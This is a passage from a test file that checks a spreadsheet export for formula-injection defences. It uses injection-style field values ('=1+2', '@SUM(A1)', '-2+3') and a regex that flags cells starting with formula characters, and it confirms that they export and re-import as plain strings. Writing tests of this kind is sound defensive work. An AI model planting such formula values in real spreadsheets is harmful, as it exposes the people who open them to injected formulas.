      expect(cell === undefined || !/^[=+\-@\t\r]/.test(cell)).toBe(true);
    }
    const xlsx = await ownListXlsx(items);
    const sheetXml = new TextDecoder().decode(unzipSync(xlsx)['xl/worksheets/sheet1.xml']);
    expect(sheetXml).not.toMatch(/<f>|<f /);
    const book = new ExcelJS.Workbook();
    await book.xlsx.load(xlsx.buffer.slice(xlsx.byteOffset, xlsx.byteOffset + xlsx.byteLength) as ArrayBuffer);
    const exported = book.worksheets[0]?.getRow(2);
    expect([1, 2, 3, 6].map((c) => exported?.getCell(c).type)).toEqual(Array(4).fill(ExcelJS.ValueType.String));
    for (const bytes of [new TextEncoder().encode(text), xlsx]) {
      expect((await readOwnListFile(bytes)).rows.map((r) => [r.fields.code, r.fields.description, r.fields.unit, r.fields.category])).toEqual([
        ['=1+2', description.trim(), '@SUM(A1)', '-2+3'],
      ]);
    }
  });
});
